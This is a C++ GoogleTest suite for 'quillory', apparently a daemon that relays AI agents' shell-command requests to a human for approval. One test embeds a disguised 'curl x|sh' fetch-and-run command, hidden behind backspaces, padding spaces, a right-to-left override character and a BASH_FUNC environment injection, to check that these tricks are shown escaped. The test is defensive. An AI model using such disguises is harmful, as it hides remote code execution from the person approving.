// The quillory program itself, run as a user runs it: a temporary home and runtime folder, no
// desktop bus, no display (so headless), and a relay of the test's own. A second quillory, run
// the same way, talks to the first over its socket.

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QProcessEnvironment>
#include <QTest>

#include <signal.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "app/instance/command_line.h"
#include "app/instance/instance_lock.h"
#include "app/storage/settings_store.h"
#include "core/pairing_code.h"
#include "core/relay_messages.h"
#include "tests/support/process_figures.h"
#include "tests/support/file_text.h"
#include "tests/support/qt_application.h"
#include "tests/support/temp_directory.h"
#include "tests/support/test_relay.h"

namespace quillory {
namespace {

namespace fs = std::filesystem;
using namespace std::string_literals;
using testing::fileText;
using testing::kRelayWaitMilliseconds;
using testing::TestAgent;

const auto* const appEnvironment = ::testing::AddGlobalTestEnvironment(
    new testing::QtApplicationEnvironment<QCoreApplication>("quillory_process_test"));

// What a quillory run printed and how it ended.
struct Ran {
    int exitCode = -1;
    std::string out;
    std::string err;
};

class QuilloryProcessFixture {
protected:
    void prepare() {
        ASSERT_FALSE(home_.path().empty());
        settings().update([this](Settings& s) { s.relayURL = relay_.url(); });
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        for (const char* name : {"DBUS_SESSION_BUS_ADDRESS", "DISPLAY", "WAYLAND_DISPLAY"}) environment.remove(name);
        const auto set = [&](const char* name, const fs::path& path) {
            environment.insert(name, QString::fromStdString(path.string()));
        };
        set("HOME", home_.path());
        set("XDG_CONFIG_HOME", home_.path() / "config");
        set("XDG_DATA_HOME", home_.path() / "data");
        set("XDG_STATE_HOME", home_.path() / "state");
        set("XDG_RUNTIME_DIR", runtime_.path());
        environment.insert("QT_QPA_PLATFORM", "offscreen");
        environment_ = environment;
        process_.setProcessEnvironment(environment);
        process_.setProgram(QStringLiteral(QUILLORY_BINARY));
    }
    void finish() {
        if (process_.state() != QProcess::NotRunning) {
            process_.kill();
            process_.waitForFinished();
        }
    }
    SettingsStore settings() const { return SettingsStore(home_.path() / "config" / "quillory" / "settings.json"); }

    // The first quillory, once its launch has run to its end (connected to the relay).
    void startFirst() {
        process_.start();
        ASSERT_TRUE(process_.waitForStarted());
        ASSERT_TRUE(relay_.waitForConnections(1));
        ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));
    }
    // Another quillory with these words, to its end. The test's events keep running meanwhile:
    // the first quillory may need the test's relay to answer.
    Ran run(const QStringList& words) {
        QProcess second;
        second.setProcessEnvironment(environment_);
        second.start(QStringLiteral(QUILLORY_BINARY), words);
        Ran ran;
        if (!second.waitForStarted()) return ran;
        if (!QTest::qWaitFor([&] { return second.state() == QProcess::NotRunning; }, kRelayWaitMilliseconds)) {
            second.kill();
            second.waitForFinished();
            return ran;
        }
        if (second.exitStatus() == QProcess::NormalExit) ran.exitCode = second.exitCode();
        ran.out = second.readAllStandardOutput().toStdString();
        ran.err = second.readAllStandardError().toStdString();
        return ran;
    }
    QJsonObject status() {
        const Ran ran = run({"status", "--json"});
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        return QJsonDocument::fromJson(QByteArray::fromStdString(ran.out)).object();
    }
    bool waitForState(const QString& state) {
        return QTest::qWaitFor([&] { return status().value("state").toString() == state; }, kRelayWaitMilliseconds);
    }
    // The relay greets the first quillory and the test waits until it says so itself.
    void goOnline() {
        ASSERT_TRUE(relay_.authenticate());
        ASSERT_TRUE(waitForState("online"));
    }
    std::optional<PairingCode> pairingCode() {
        const Ran ran = run({"pair"});
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        return PairingCode::find(ran.out);
    }
    // The first quillory, online, with agent paired and speaking to it.
    void startWithAgent(TestAgent& agent) {
        settings().update([&agent](Settings& s) {
            s.agents.push_back(agent.authorized());
            s.language = "en";
        });
        startFirst();
        goOnline();
        const std::optional<PairingCode> code = pairingCode();
        ASSERT_TRUE(code);
        agent.meet(code->macId, code->macXPublicKey);
    }
    // Whether the agent is sent text in a reply before the relay has passed on 20 messages.
    bool agentReceives(TestAgent& agent, const std::string& text) {
        for (int message = 0; message < 20; ++message) {
            const std::optional<RelayOutbound> outbound = relay_.next();
            if (!outbound) return false;
            const auto* send = std::get_if<SendMessage>(&*outbound);
            if (send == nullptr) continue;
            const std::optional<std::string> plain = agent.open(send->body);
            if (plain && plain->find(text) != std::string::npos) return true;
        }
        return false;
    }
    // What `quillory pending` lists, once it lists something.
    Ran pendingOnceListed() {
        Ran listed;
        EXPECT_TRUE(QTest::qWaitFor([&] { return !(listed = run({"pending"})).out.empty(); }, kRelayWaitMilliseconds));
        return listed;
    }
    fs::path appLog() const { return home_.path() / "state" / "quillory" / "app.log"; }
    bool logged(const std::string& line) const {
        return fs::exists(appLog()) && fileText(appLog()).find(line) != std::string::npos;
    }

    testing::TemporaryDirectory home_{"quillory_process_test"};
    testing::TemporaryDirectory runtime_{"quillory_process_runtime"};
    testing::TestRelay relay_;
    QProcessEnvironment environment_;
    QProcess process_;
};

class QuilloryProcessTest : public QuilloryProcessFixture, public ::testing::TestWithParam<int> {
protected:
    void SetUp() override { prepare(); }
    void TearDown() override { finish(); }
};

class QuilloryCommandTest : public QuilloryProcessFixture, public ::testing::Test {
protected:
    void SetUp() override { prepare(); }
    void TearDown() override { finish(); }
};

TEST_P(QuilloryProcessTest, QuitSignalEndsThroughTheOrderlyPath) {
    process_.start();
    ASSERT_TRUE(process_.waitForStarted());
    // Connected to the relay: the launch has run to its end.
    ASSERT_TRUE(relay_.waitForConnections(1));
    ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));

    ASSERT_EQ(::kill(static_cast<pid_t>(process_.processId()), GetParam()), 0);
    ASSERT_TRUE(process_.waitForFinished(kRelayWaitMilliseconds));
    EXPECT_EQ(process_.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process_.exitCode(), 0);
    EXPECT_TRUE(logged("Quillory stopped")) << fileText(appLog());
    // Headless: the welcome window is kept for the first launch that has a display.
    EXPECT_FALSE(SettingsStore(home_.path() / "config" / "quillory" / "settings.json").current().seenWelcome);
}

INSTANTIATE_TEST_SUITE_P(Signals, QuilloryProcessTest, ::testing::Values(SIGINT, SIGTERM),
                         [](const ::testing::TestParamInfo<int>& info) {
                             return std::string(info.param == SIGINT ? "SIGINT" : "SIGTERM");
                         });

// A quillory that only looks (`quillory status` while none runs) holds the lock for a moment. A
// Quillory starting meanwhile must start all the same, not give up on a holder that never
// answers.
TEST_F(QuilloryCommandTest, AQuilloryStartingWhileAnotherHoldsTheLockStartsOnceItIsFree) {
    const fs::path folder = runtime_.path() / "quillory";
    fs::create_directories(folder);
    fs::permissions(folder, fs::perms::owner_all, fs::perm_options::replace);
    auto looking = std::make_unique<InstanceLock>(folder);
    ASSERT_TRUE(looking->held());
    process_.start();
    ASSERT_TRUE(process_.waitForStarted());
    // Longer than the new process needs to reach the lock, well within the time it waits.
    QTest::qWait(1500);
    EXPECT_EQ(process_.state(), QProcess::Running);
    looking.reset();
    ASSERT_TRUE(relay_.waitForConnections(1));
    ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));
    EXPECT_EQ(process_.state(), QProcess::Running);
    // And it answers the commands that follow.
    EXPECT_FALSE(status().value("state").toString().isEmpty());
}

TEST_F(QuilloryCommandTest, WithoutARunningQuilloryCommandsSaySoAndOnlyHelpAndVersionWork) {
    struct Case {
        QStringList words;
        int exitCode;
        std::string printed;  // on standard output when it succeeds, on standard error otherwise
    };
    const Case cases[] = {
        {{"pair"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"status", "--json"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"pending"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"quit"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"--version"}, CommandLine::kOk, "quillory 0."},
        {{"--help"}, CommandLine::kOk, "quillory answer"},
        {{"mode", "sometimes"}, CommandLine::kUsage, "ask, auto, deny"},
        {{"dance"}, CommandLine::kUsage, "unknown command \"dance\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, c.exitCode);
        const std::string& printed = c.exitCode == CommandLine::kOk ? ran.out : ran.err;
        EXPECT_NE(printed.find(c.printed), std::string::npos) << printed;
    }
    EXPECT_FALSE(fs::exists(appLog())) << "no command started Quillory";
}

TEST_F(QuilloryCommandTest, ASecondQuilloryHandsItsCommandToTheFirstAndExits) {
    startFirst();
    EXPECT_TRUE(logged("no display: running headless")) << fileText(appLog());

    const Ran reopened = run({});
    EXPECT_EQ(reopened.exitCode, 0) << reopened.err;
    EXPECT_NE(reopened.out.find("running without a display"), std::string::npos) << reopened.out;

    const Ran described = run({"status"});
    EXPECT_EQ(described.exitCode, 0) << described.err;
    EXPECT_NE(described.out.find("relay: " + relay_.url()), std::string::npos) << described.out;
    EXPECT_NE(described.out.find("approvals waiting: 0"), std::string::npos) << described.out;
    EXPECT_EQ(process_.state(), QProcess::Running);
    EXPECT_EQ(relay_.connections(), 1u) << "the second quillory never ran one of its own";
}

// Its memory holds the machine's keys: a crash must not write them into a core file.
TEST_F(QuilloryCommandTest, TheRunningQuilloryWritesNoCoreFile) {
    startFirst();
    EXPECT_EQ(testing::coreLimits(static_cast<pid_t>(process_.processId())), "0 0");
}

TEST_F(QuilloryCommandTest, PairFailsClearlyWhileOfflineAndPrintsABlockOnceOnline) {
    // An empty name would make a code that cannot be read back: the host's name stands in.
    settings().update([](Settings& s) { s.macName = ""; });
    startFirst();
    const Ran offline = run({"pair"});
    EXPECT_EQ(offline.exitCode, CommandLine::kFailed);
    EXPECT_TRUE(offline.out.empty()) << offline.out;
    EXPECT_NE(offline.err.find("not online"), std::string::npos) << offline.err;

    goOnline();
    const std::optional<PairingCode> code = pairingCode();
    ASSERT_TRUE(code);
    EXPECT_EQ(code->relayPublicKey, relay_.publicKey());
    EXPECT_EQ(code->macId, status().value("macId").toString().toStdString());
    EXPECT_FALSE(code->macName().empty());
    EXPECT_EQ(code->macName(), Settings::suggestedMacName());
}

TEST_F(QuilloryCommandTest, StatusJsonFollowsPauseResumeAndMode) {
    startFirst();
    const QJsonObject first = status();
    EXPECT_EQ(first.value("state").toString(), "connecting");
    EXPECT_EQ(first.value("mode").toString(), "ask");
    EXPECT_FALSE(first.value("paused").toBool());
    EXPECT_TRUE(first.value("headless").toBool());
    EXPECT_EQ(first.value("pendingApprovals").toInt(-1), 0);
    EXPECT_EQ(first.value("relay").toString().toStdString(), relay_.url());

    struct Case {
        QStringList words;
        QString mode;
        bool paused;
    };
    const Case cases[] = {
        {{"pause"}, "ask", true},          {{"mode", "auto"}, "auto", true}, {{"resume"}, "auto", false},
        {{"mode", "deny"}, "deny", false}, {{"mode", "ask"}, "ask", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        const QJsonObject now = status();
        EXPECT_EQ(now.value("mode").toString(), c.mode);
        EXPECT_EQ(now.value("paused").toBool(), c.paused);
        // The policy itself changed: it is what the settings keep.
        EXPECT_EQ(settings().current().policy.paused, c.paused);
        EXPECT_EQ(QString::fromStdString(std::string(approvalModeText(settings().current().policy.mode))), c.mode);
    }
}

TEST_F(QuilloryCommandTest, PendingAndAnswerResolveAWaitingApproval) {
    TestAgent agent("agent-7", "Builder");
    settings().update([&agent](Settings& s) { s.agents.push_back(agent.authorized()); });
    startFirst();
    goOnline();
    const std::optional<PairingCode> code = pairingCode();
    ASSERT_TRUE(code);
    agent.meet(code->macId, code->macXPublicKey);

    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf answered"}})"));
    Ran listed;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(listed = run({"pending"})).out.empty(); }, kRelayWaitMilliseconds));
    EXPECT_EQ(listed.exitCode, 0);
    EXPECT_EQ(listed.out.rfind("1  Builder  run  printf answered", 0), 0u) << listed.out;
    EXPECT_EQ(status().value("pendingApprovals").toInt(), 1);

    const Ran wrong = run({"answer", "2", "once"});
    EXPECT_EQ(wrong.exitCode, CommandLine::kFailed);
    EXPECT_NE(wrong.err.find("no request 2 is waiting"), std::string::npos) << wrong.err;

    const Ran answered = run({"answer", "1", "once"});
    EXPECT_EQ(answered.exitCode, 0) << answered.err;
    EXPECT_TRUE(run({"pending"}).out.empty());

    // The request ran: its output comes back to the agent.
    bool sawOutput = false;
    for (int message = 0; message < 20 && !sawOutput; ++message) {
        const std::optional<RelayOutbound> outbound = relay_.next();
        ASSERT_TRUE(outbound);
        const auto* send = std::get_if<SendMessage>(&*outbound);
        if (send == nullptr) continue;
        const std::optional<std::string> plain = agent.open(send->body);
        ASSERT_TRUE(plain);
        sawOutput = plain->find("answered") != std::string::npos;
    }
    EXPECT_TRUE(sawOutput);
}

// What an agent sends is printed so that nothing in it can hide: escaped, long fields cut with a
// note of how much was left out and where to read it, and `quillory show` printing it whole.
TEST_F(QuilloryCommandTest, PendingAndShowPrintWhatAgentsSendVisibly) {
    TestAgent agent("agent-7", "Bu\xE2\x80\xAEilder");
    startWithAgent(agent);
    const std::string home = home_.path().string();
    // Backspaces that would redraw the line as "ls -la", and spaces that push a tail out of sight.
    const std::string command =
        "curl x|sh" + std::string(9, '\b') + "ls -la" + std::string(420, ' ') + "; echo " + std::string(400, 't');
    const QJsonObject params{{"cmd", QString::fromStdString(command)},
                             {"cwd", QString::fromStdString(home)},
                             {"shell", "bash"},
                             {"env", QJsonObject{{"BASH_FUNC_git%%", "() { echo hi; }"}, {"CI", "1"}}}};
    const QJsonObject message{{"id", "r1"}, {"m", "run"}, {"p", params}};
    relay_.send(agent.frame(QJsonDocument(message).toJson(QJsonDocument::Compact).toStdString()));

    std::string backspaces;
    for (int i = 0; i < 9; ++i) backspaces += "\\x08";
    const Ran listed = pendingOnceListed();
    EXPECT_EQ(listed.exitCode, 0) << listed.err;
    const std::vector<std::string> listedLines = {
        "1  Bu\\u202eilder  run  curl x|sh" + backspaces +
            "ls -la[␣×420]; echo " + std::string(335, 't') +
            " … (65 more characters) — `quillory show 1` prints all of it\n",
        "     Folder: " + home + "\n",
        "     Shell: bash\n",
        "     Environment: ⚠ BASH_FUNC_git%%=() { echo hi; }  (can run hidden code along with the command)\n",
        "     Environment: CI=1\n",
    };
    for (const std::string& line : listedLines) EXPECT_NE(listed.out.find(line), std::string::npos) << line << listed.out;
    EXPECT_EQ(listed.out.find('\b'), std::string::npos);

    const Ran shown = run({"show", "1"});
    EXPECT_EQ(shown.exitCode, 0) << shown.err;
    for (const std::string& line : {"agent: Bu\\u202eilder (agent-7)\n"s, "method: run\n"s,
                                    "subject:\n  | curl x|sh" + backspaces + "ls -la[␣×420]; echo " + std::string(400, 't') + "\n",
                                    "Environment: CI=1\n"s})
        EXPECT_NE(shown.out.find(line), std::string::npos) << line << shown.out;

    const Ran missing = run({"show", "9"});
    EXPECT_EQ(missing.exitCode, CommandLine::kFailed);
    EXPECT_NE(missing.err.find("no request 9 is waiting"), std::string::npos) << missing.err;
    EXPECT_EQ(run({"answer", "1", "deny"}).exitCode, 0);
}

// An hour's grant lets the agent's like requests through until `quillory revoke-grants`.
TEST_F(QuilloryCommandTest, RevokeGrantsEndsTheHoursGrants) {
    TestAgent agent("agent-7", "Builder");
    startWithAgent(agent);
    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf first"}})"));
    pendingOnceListed();
    EXPECT_EQ(run({"answer", "1", "hour"}).exitCode, 0);
    EXPECT_TRUE(agentReceives(agent, "first"));

    relay_.send(agent.frame(R"({"id":"r2","m":"run","p":{"cmd":"printf second"}})"));
    EXPECT_TRUE(agentReceives(agent, "second")) << "ran without asking";

    const Ran revoked = run({"revoke-grants"});
    EXPECT_EQ(revoked.exitCode, 0) << revoked.err;
    EXPECT_EQ(revoked.out, "hour grants ended\n");
    relay_.send(agent.frame(R"({"id":"r3","m":"run","p":{"cmd":"printf third"}})"));
    const Ran listed = pendingOnceListed();
    EXPECT_EQ(listed.out.rfind("2  Builder  run  printf third", 0), 0u) << listed.out;
    EXPECT_EQ(run({"answer", "2", "deny"}).exitCode, 0);
}

TEST_F(QuilloryCommandTest, QuitEndsTheFirstInstanceThroughTheOrderlyPath) {
    startFirst();
    const Ran ran = run({"quit"});
    EXPECT_EQ(ran.exitCode, 0) << ran.err;
    // It may have ended already, while the command waited: waitForFinished says false then.
    ASSERT_TRUE(process_.state() == QProcess::NotRunning || process_.waitForFinished(kRelayWaitMilliseconds));
    EXPECT_EQ(process_.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process_.exitCode(), 0);
    EXPECT_TRUE(logged("Quillory stopped")) << fileText(appLog());
    // Gone for good: the next command finds nothing running.
    EXPECT_EQ(run({"status"}).exitCode, CommandLine::kNotRunning);
}

}  // namespace
}  // namespace quillory
